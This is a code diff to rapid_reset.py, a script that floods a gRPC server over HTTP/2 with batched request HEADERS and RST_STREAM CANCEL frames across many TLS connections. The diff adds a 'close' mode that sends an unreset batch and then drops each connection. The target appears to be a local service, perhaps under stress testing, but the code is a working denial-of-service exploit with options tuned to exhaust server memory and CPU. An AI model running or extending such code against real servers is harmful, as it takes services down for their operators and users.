@@ -3,7 +3,7 @@ RST_STREAM CANCEL, sent in batches on CONNECTIONS TLS connections (a thread each
 reader thread per connection drains the socket and answers SETTINGS and PING. A connection the
 server ends (GOAWAY or closed) is opened again.
 
-  rapid_reset.py [--method=NAME] [--encoding=NAME] [--batch=N] [--mode=together|apart|open] [--most=N]
+  rapid_reset.py [--method=NAME] [--encoding=NAME] [--batch=N] [--mode=together|apart|open|close] [--most=N]
                  PORT CONNECTIONS SECONDS [SRS]
 
 --method: the calls (default ListBoreholes in SRS, default ""; any other name of the service, known
@@ -11,7 +11,8 @@ or not, with only the credentials in its request: GetBoreholeCount counts every 
 --encoding: a grpc-encoding header in each request; --batch: streams a write (default 50); --mode:
 "together" (default) writes each reset right after its request, in the write of the batch, "apart"
 writes the batch's requests, then 2 ms later its resets in a write of their own, "open" writes only
-the requests' HEADERS, never ended nor reset, the server's answers read all the same; --most: the
+the requests' HEADERS, never ended nor reset, the server's answers read all the same, "close" writes
+one batch of requests, never reset, and closes the connection 2 ms later; --most: the
 streams a connection's thread writes at the most, then it holds its connection to the end (where
 open streams cost the server memory, a fast client would otherwise take the whole machine's).
 Prints one line of counts at the end (streams written: the server may not have read the last ones
@@ -153,6 +154,7 @@ def attack(port, context, end, shape, totals, lock):
                 out += frame(HEADERS, 4, sid, block)
                 if mode != "open":  # an open request is never ended nor reset
                     out += frame(DATA, 1, sid, body)
+                if mode in ("together", "apart"):
                     reset = frame(RST_STREAM, 0, sid, struct.pack(">I", CANCEL))
                     if mode == "apart":
                         resets += reset
@@ -167,6 +169,9 @@ def attack(port, context, end, shape, totals, lock):
                     break
             streams += batch
             out = b""
+            if mode == "close":
+                time.sleep(APART_S)
+                break
         if streams >= most:
             hold(conn, end)
         conn.close()
@@ -191,7 +196,7 @@ def main():
             encoding = value
         elif name == "--batch" and value.isdigit() and int(value) > 0:
             batch = int(value)
-        elif name == "--mode" and value in ("together", "apart", "open"):
+        elif name == "--mode" and value in ("together", "apart", "open", "close"):
             mode = value
         elif name == "--most" and value.isdigit() and int(value) > 0:
             most = int(value)
